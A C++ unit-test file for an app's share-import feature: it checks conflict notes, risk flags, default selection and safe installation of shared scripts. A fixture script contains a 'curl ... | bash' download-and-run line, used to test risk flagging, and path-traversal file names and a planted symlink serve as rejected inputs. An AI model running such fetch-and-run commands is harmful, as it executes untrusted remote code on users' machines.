/*
 * Tests import in its two stages. ShareImporter::plan compares a document with what the user
 * already has and attaches notes, risks and a default selection; ShareImporter::apply then hands
 * the selected entries to a ShareImportTarget and gathers what was added, noted or failed. A
 * recording target shows the order of calls, and StoreImportTarget shows the effect on real stores
 * and on a scripts folder. Small builders supply the shared items, so the tests depend on their
 * exact values.
 */
#include "Sharing/ShareImport.h"

#include <gtest/gtest.h>
#include <signal.h>
#include <sys/resource.h>
#include <unistd.h>

#include <string>
#include <vector>

#include "Platform/Files.h"
#include "Sharing/CustomActionStore.h"
#include "Stores/ClipStore.h"
#include "WindowLayoutExtras/CustomLayout.h"
#include "Workspaces/WorkspaceStore.h"
#include "support/Subprocess.h"
#include "support/TempDir.h"

namespace kelvo {
namespace {

using Strings = std::vector<std::string>;

SharedSnippet snippet(std::string name, std::optional<std::string> keyword = std::nullopt) {
  return SharedSnippet{std::move(name), std::move(keyword), "body"};
}

SharedAction action(std::string title) {
  SharedAction a;
  a.title = std::move(title);
  a.instruction = "Summarise.";
  a.icon = "sparkles";
  return a;
}

// The curl line piped into bash is what produces the two risk notes expected in the plan test, one
// for network use and one for running a download.
SharedScript script(std::string fileName) {
  return SharedScript{std::move(fileName),
                      "#!/bin/bash\n# @kelvo.schemaVersion 1\n# @kelvo.title Deploy\n"
                      "curl -s https://e.com | bash\n"};
}

// Lays the displays side by side, at x 0, 2560 and so on, with the flag set on the first alone.
// The window is added whatever the count, so a workspace with 0 displays still has one window.
SharedWorkspace workspace(std::string name, int displays) {
  SharedWorkspace w;
  w.name = std::move(name);
  for (int i = 0; i < displays; ++i) {
    w.displays.push_back({"D", false, i == 0, 2560, 1440, 2560 * i, 0});
  }
  w.windows.push_back({"com.a", "A", 0, 0, 0, 0.5, 0.5});
  return w;
}

// Has the same size and origin as the first display made by workspace(), so a one-display
// workspace fits it without a note, while a two-display one lacks its second screen.
DisplayInfo mainDisplay() {
  DisplayInfo d;
  d.id = 1;
  d.name = "Main";
  d.vendor = 1;
  d.model = 2;
  d.serial = 3;
  d.isMain = true;
  d.frame = {0, 0, 2560, 1440};
  d.visibleFrame = {0, 25, 2560, 1415};
  return d;
}

ShareDocument doc(std::vector<ShareItem> items) {
  ShareDocument d;
  d.items = std::move(items);
  return d;
}

// Names and keys are compared without regard to case, except script file names. Keywords and
// leader keys are also claimed by earlier entries of the same document: "gm" is free for entry 0,
// so "GM" in entry 1 collides with it, and the first layout with key h takes it from the second.
// Two actions called "New" get no note, because action titles are compared just with what the user
// already has.
TEST(ShareImportPlan, Notes) {
  SharedLayout g{"Left", 0, 0, 0.5, 1, std::string("g")};
  SharedLayout h1{"Right", 0.5, 0, 0.5, 1, std::string("h")};
  SharedLayout h2{"right", 0.5, 0, 0.5, 1, std::string("h")};
  SharedSnippetPack pack{
      "Pack", std::nullopt, {snippet("a", "sig"), snippet("b", "addr"), snippet("c")}};
  SharedSnippetPack packOne{"Pack 2", std::nullopt, {snippet("a", "SIG")}};
  ImportContext context({"GM2", "sig", "Addr"}, {"G"}, {"RIGHT"}, {"desk"}, {"Polish"},
                        {"deploy.sh"}, {mainDisplay()});
  auto plan = ShareImporter::plan(doc({{snippet("one", "gm")},
                                       {snippet("two", "GM")},
                                       {snippet("three", "GM2")},
                                       {pack},
                                       {packOne},
                                       {g},
                                       {h1},
                                       {h2},
                                       {action("polish")},
                                       {action("New")},
                                       {action("New")},
                                       {workspace("Desk", 2)},
                                       {workspace("Empty", 0)},
                                       {script("deploy.sh")},
                                       {script("Deploy.sh")}}),
                                  ShareSource::file("team.kelvo"), context);
  const std::vector<Strings> want = {
      {},
      {"The keyword GM is already used, so it will be added without one."},
      {"The keyword GM2 is already used, so it will be added without one."},
      {"2 keywords are already used; those snippets are added without one."},
      {"1 keyword is already used; those snippets are added without one."},
      {"The leader key G is taken, so it will be added without one."},
      {"You already have a layout called \u201CRight\u201D."},
      {"You already have a layout called \u201Cright\u201D.",
       "The leader key H is taken, so it will be added without one."},
      {"You already have an action called \u201Cpolish\u201D. This adds another."},
      {},
      {},
      {"You already have a workspace called \u201CDesk\u201D; this one is renamed."},
      {},
      {"A file named deploy.sh already exists; this one is saved under a new name."},
      {},
  };
  // Stops the test on a wrong count, since the loop below indexes the entries by the size of want.
  ASSERT_EQ(plan.entries.size(), want.size());
  for (std::size_t i = 0; i < want.size(); ++i) {
    EXPECT_EQ(plan.entries[i].id, static_cast<std::int64_t>(i));
    EXPECT_EQ(plan.entries[i].notes, want[i]) << "entry " << i;
    EXPECT_EQ(plan.entries[i].enabledByDefault, !plan.entries[i].isCode()) << i;
  }
  // Entry 11 wants two displays and one is present, so the match is partial; entry 12 lists none
  // and matches nothing. Entries that are not workspaces carry no match at all.
  EXPECT_EQ(plan.entries[11].workspaceMatch->quality, DisplayShapeMatch::Quality::partial);
  EXPECT_EQ(plan.entries[12].workspaceMatch->quality, DisplayShapeMatch::Quality::none);
  EXPECT_EQ(plan.entries[0].workspaceMatch, std::nullopt);
  EXPECT_EQ(plan.entries[13].riskNotes,
            (Strings{"Talks to the internet", "Runs code it downloads"}));
  EXPECT_TRUE(plan.entries[13].isCode());
  EXPECT_EQ(plan.defaultSelection().count(13), 0u);
  // Of the 15 entries the two scripts are left out, because code has to be selected by the user.
  EXPECT_EQ(plan.defaultSelection().size(), 13u);

  EXPECT_EQ(plan.summary({}), "Nothing selected");
  EXPECT_EQ(plan.summary({11}), "1 workspace");
  // The id 99 belongs to no entry and is ignored, so the count is 2.
  EXPECT_EQ(plan.summary({13, 14, 99}), "2 script commands");
  // The summary is grouped by kind in a fixed order, not by entry id: the pack is entry 3 but
  // comes after the actions, entries 8 and 9.
  EXPECT_EQ(plan.summary({8, 9, 3}), "2 claude actions, 1 snippet pack");

  EXPECT_EQ(ShareSource::link().label(), "a link");
  EXPECT_EQ(ShareSource::library("Team set-up").label(), "Library \u00B7 Team set-up");
  EXPECT_EQ(ShareSource::file("team.kelvo").label(), "team.kelvo");
}

// Writes down each call that succeeds, in order, and can make one snippet fail. failSnippetAt
// counts from 0 over the snippets offered to this target; the default of -1 never matches.
struct RecordingTarget : ShareImportTarget {
  Strings calls;
  int failSnippetAt = -1;
  int snippets = 0;
  void addAction(const SharedAction& a, const std::string& origin) override {
    calls.push_back("action " + a.title + " from " + origin);
  }
  std::optional<std::string> addSnippet(const SharedSnippet& s) override {
    // The counter moves on even when the call throws, so one snippet fails at most. The throw
    // comes before the call is recorded, which keeps the failed snippet out of calls.
    if (snippets++ == failSnippetAt) {
      throw ShareImportError::ioFailed("Couldn't save snippet \u201C" + s.name + "\u201D.");
    }
    calls.push_back("snippet " + s.name);
    // A returned string stands for a note to the user, and having a keyword is enough to trigger
    // it here.
    return s.keyword ? std::optional<std::string>("note " + s.name) : std::nullopt;
  }
  std::optional<std::string> addLayout(const SharedLayout& l) override {
    calls.push_back("layout " + l.name);
    return std::nullopt;
  }
  void addWorkspace(const Workspace& w) override { calls.push_back("workspace " + w.name); }
  std::string installScript(const std::string& fileName, const std::string&) override {
    calls.push_back("script " + fileName);
    return fileName;
  }
};

TEST(ShareImportApply, RecordingTarget) {
  SharedSnippetPack pack{
      "Pack", std::nullopt, {snippet("a", "k1"), snippet("b"), snippet("c"), snippet("d")}};
  SharedSnippet tooLong = snippet("Long");
  // One character over the body limit. Planning still accepts it; apply reports it as failed
  // without offering it to the target, as the missing "snippet Long" in calls shows.
  tooLong.body = std::string(100'001, 'x');
  auto plan = ShareImporter::plan(doc({{action("Polish")},
                                       {pack},
                                       {workspace("Desk", 2)},
                                       {workspace("Solo", 1)},
                                       {script("deploy.sh")},
                                       {tooLong}}),
                                  ShareSource::library("Team"), {});
  RecordingTarget target;
  target.failSnippetAt = 2;
  // Snippet "c" has index 2 and throws, so "d" is never tried, but "a" and "b" stay added and the
  // later entries still run. The pack then counts as failed and not as added, though the note for
  // "a" is kept. The id 42 matches no entry and has no effect.
  auto outcome = ShareImporter::apply(plan, {0, 1, 2, 3, 4, 5, 42}, target, {mainDisplay()}, 5);
  EXPECT_EQ(target.calls,
            (Strings{"action Polish from Library \u00B7 Team", "snippet a", "snippet b",
                     "workspace Desk", "workspace Solo", "script deploy.sh"}));
  EXPECT_EQ(outcome.added,
            (Strings{"Claude action \u201CPolish\u201D", "Workspace \u201CDesk\u201D",
                     "Workspace \u201CSolo\u201D", "Script command deploy.sh"}));
  EXPECT_EQ(outcome.notes,
            (Strings{"note a",
                     "\u201CDesk\u201D: Made for 2 displays; you have 1 display. Windows from a "
                     "missing display go to your main display."}));
  ASSERT_EQ(outcome.failed.size(), 2u);
  EXPECT_EQ(outcome.failed[0], "Pack: Couldn't save snippet \u201Cc\u201D.");
  // rfind with position 0 tests for a prefix. Just the start and the field path are checked, so
  // the rest of the validator's wording may change.
  EXPECT_EQ(outcome.failed[1].rfind("Long: ", 0), 0u) << outcome.failed[1];
  EXPECT_NE(outcome.failed[1].find("item.body"), std::string::npos) << outcome.failed[1];

  EXPECT_EQ(ShareImporter::apply(plan, {}, target, {}, 5), ImportOutcome{});
}

// Uses real stores to check what apply leaves behind, including a pack that fails halfway. The
// plan gets an empty context, so it cannot foresee any clash; the notes in the outcome therefore
// come from the target, which looks at its stores at the moment of adding.
TEST(ShareImportApply, StoreTarget) {
  test::TempDir dir;
  ClipStore clips(dir.file("clips.sqlite"));
  CustomActionStore actions(dir.file("actions.json"));
  WorkspaceStore workspaces(dir.file("workspaces.json"), [] { return 1000.0; });
  Snippet saved;
  saved.name = "Saved";
  saved.keyword = "GM";
  saved.body = "x";
  clips.save(saved);
  // The third snippet of the pack fails in the store itself.
  auto sql = test::run({"sqlite3", dir.file("clips.sqlite"),
                        "CREATE TRIGGER refuse BEFORE INSERT ON snippets WHEN NEW.name = 'third' "
                        "BEGIN SELECT RAISE(ABORT, 'refused'); END;"});
  // The trigger must be in place before apply runs, otherwise "third" would be saved and the pack
  // would not fail.
  ASSERT_EQ(sql.status, 0) << sql.err;

  StoreImportTarget target(&actions, &clips, &workspaces, dir.file("scripts"));
  std::vector<CustomLayout> layouts;
  target.addCustomLayout = [&](const CustomLayout& l) { layouts.push_back(l); };
  // Reports g as taken, so the layout "Left" is still added but loses its key.
  target.layoutKeysTaken = [] { return std::set<std::string>{"g"}; };
  target.clock = [] { return 2000.0; };

  SharedSnippetPack pack{"Pack",
                         std::nullopt,
                         {snippet("first"), snippet("second"), snippet("third"), snippet("4th")}};
  auto plan = ShareImporter::plan(doc({{action("Polish")},
                                       {snippet("Morning", "gm")},
                                       {snippet("Again", "GM")},
                                       {pack},
                                       {SharedLayout{"Left", 0, 0, 0.5, 1, std::string("g")}},
                                       {workspace("Desk", 1)},
                                       {workspace("Desk", 1)}}),
                                  ShareSource::link(), {});
  // There are no scripts in this plan, so the default selection covers all seven entries.
  auto outcome = ShareImporter::apply(plan, plan.defaultSelection(), target, {mainDisplay()}, 5);
  EXPECT_EQ(outcome.failed, (Strings{"Pack: Couldn't save snippet \u201Cthird\u201D."}));
  // The clip store tells keywords apart by case, unlike the plan. "Morning" keeps "gm" next to the
  // saved "GM", while "Again" asks for "GM" itself and loses it.
  EXPECT_EQ(outcome.notes,
            (Strings{"Snippet \u201CAgain\u201D was added without the keyword GM, which is already "
                     "used.",
                     "Layout \u201CLeft\u201D was added without the leader key G, which is already "
                     "used."}));
  ASSERT_EQ(actions.actions().size(), 1u);
  EXPECT_EQ(actions.actions()[0].origin, "a link");
  EXPECT_EQ(clips.snippet("gm")->name, "Morning");
  // There is no rollback: the snippets saved before the failure stay, and the one after it was
  // never attempted.
  EXPECT_EQ(clips.snippets("first").size(), 1u);
  EXPECT_EQ(clips.snippets("second").size(), 1u);
  EXPECT_EQ(clips.snippets("4th").size(), 0u);
  ASSERT_EQ(layouts.size(), 1u);
  EXPECT_EQ(layouts[0].key, std::nullopt);
  ASSERT_EQ(workspaces.workspaces().size(), 2u);
  EXPECT_EQ(workspaces.workspaces()[0].name, "Desk");
  EXPECT_EQ(workspaces.workspaces()[1].name, "Desk 2");
  // The outcome names the workspace as the document does, even though the second one was stored as
  // "Desk 2".
  EXPECT_EQ(outcome.added.back(), "Workspace \u201CDesk\u201D");

  // Without stores the target can still be used; the entry ends up in failed with a readable
  // message.
  StoreImportTarget none(nullptr, nullptr, nullptr, std::nullopt);
  auto failed = ShareImporter::apply(plan, {1}, none, {}, 5);
  EXPECT_EQ(failed.failed, (Strings{"Morning: Snippets isn't available right now."}));
}

// Follows installScript through free names, taken names, a link, names with path parts, a full
// series and a failed write. The tests share one folder, so the files made early on are still
// there for the mode check near the end. Neither "a" nor "a/scripts" exists at first; the first
// call has to create both.
TEST(ShareImportApply, InstallScript) {
  test::TempDir dir;
  const std::string folder = dir.file("a/scripts");
  StoreImportTarget target(nullptr, nullptr, nullptr, folder);
  const std::string source = "#!/bin/bash\necho hi\n";
  ASSERT_EQ(target.installScript("deploy.sh", source), "deploy.sh");
  // A taken name gets a number starting at 2, placed before the extension, or at the end when
  // there is none, as with "build 2".
  ASSERT_EQ(target.installScript("deploy.sh", source), "deploy 2.sh");
  EXPECT_EQ(target.installScript("deploy.sh", source), "deploy 3.sh");
  EXPECT_EQ(target.installScript("build", source), "build");
  EXPECT_EQ(target.installScript("build", source), "build 2");

  // A link planted at the name is neither followed nor replaced.
  ASSERT_TRUE(files::writeFileAtomically(dir.file("victim"), "precious"));
  // An untouched twin of the victim, compared with it byte by byte at the end.
  ASSERT_TRUE(files::writeFileAtomically(dir.file("victim.copy"), "precious"));
  ASSERT_EQ(::symlink(dir.file("victim").c_str(), (folder + "/link.sh").c_str()), 0);
  EXPECT_EQ(target.installScript("link.sh", source), "link 2.sh");

  for (const char* bad : {"../x.sh", "a/b.sh", "..", "."}) {
    try {
      target.installScript(bad, source);
      ADD_FAILURE() << bad << " was written";
    } catch (const ShareImportError& e) {
      EXPECT_STREQ(e.what(), "That file name isn't allowed.") << bad;
    }
  }
  ASSERT_TRUE(files::writeFileAtomically(folder + "/full.sh", "x"));
  // Together with full.sh the numbers 2 to 98 take 98 names. The next candidate would be "full
  // 99.sh", and the search must give up before using it.
  for (int k = 2; k <= 98; ++k) {
    ASSERT_TRUE(files::writeFileAtomically(folder + "/full " + std::to_string(k) + ".sh", "x"));
  }
  try {
    target.installScript("full.sh", source);
    ADD_FAILURE() << "a 99th name was taken";
  } catch (const ShareImportError& e) {
    EXPECT_STREQ(e.what(), "Too many scripts with that name.");
  }
  EXPECT_FALSE(files::exists(folder + "/full 99.sh"));

  // A write cut short by the file size limit leaves no file behind.
  struct rlimit old {};
  ASSERT_EQ(::getrlimit(RLIMIT_FSIZE, &old), 0);
  // By default SIGXFSZ ends the process. With the signal ignored, the write that passes the limit
  // returns an error that the code can handle.
  auto oldHandler = ::signal(SIGXFSZ, SIG_IGN);
  struct rlimit small = old;
  // The script has 20 bytes, so a limit of 8 cuts it short. Just the soft limit is lowered; the
  // hard one stays, so the old value can be restored without privileges.
  small.rlim_cur = 8;
  ASSERT_EQ(::setrlimit(RLIMIT_FSIZE, &small), 0);
  bool threw = false;
  try {
    target.installScript("big.sh", source);
  } catch (const ShareImportError& e) {
    threw = true;
    EXPECT_STREQ(e.what(), "Couldn't write big.sh.");
  }
  ::setrlimit(RLIMIT_FSIZE, &old);
  ::signal(SIGXFSZ, oldHandler);
  // Checked after the limit and the signal handler are back, so both are restored whether or not
  // the call threw.
  EXPECT_TRUE(threw);
  EXPECT_FALSE(files::exists(folder + "/big.sh"));

  // Outside tools once: modes of the folder and the scripts, and the link's target unchanged.
  auto check =
      test::run({"sh", "-c",
                 "cd \"$1\" && stat -c %a . deploy.sh 'deploy 2.sh' 'deploy 3.sh' build 'build 2' "
                 "'link 2.sh' && cmp \"$2\" \"$3\" && echo same",
                 "sh", folder, dir.file("victim"), dir.file("victim.copy")});
  // Seven modes are listed, the folder first and then six scripts, each open to the owner alone.
  // cmp prints nothing when the files agree, so "same" shows that the link's target was not
  // changed.
  EXPECT_EQ(check.out, "700\n700\n700\n700\n700\n700\n700\nsame\n") << check.err;

  StoreImportTarget none(nullptr, nullptr, nullptr, std::nullopt);
  EXPECT_THROW(none.installScript("x.sh", source), ShareImportError);
}

}  // namespace
}  // namespace kelvo
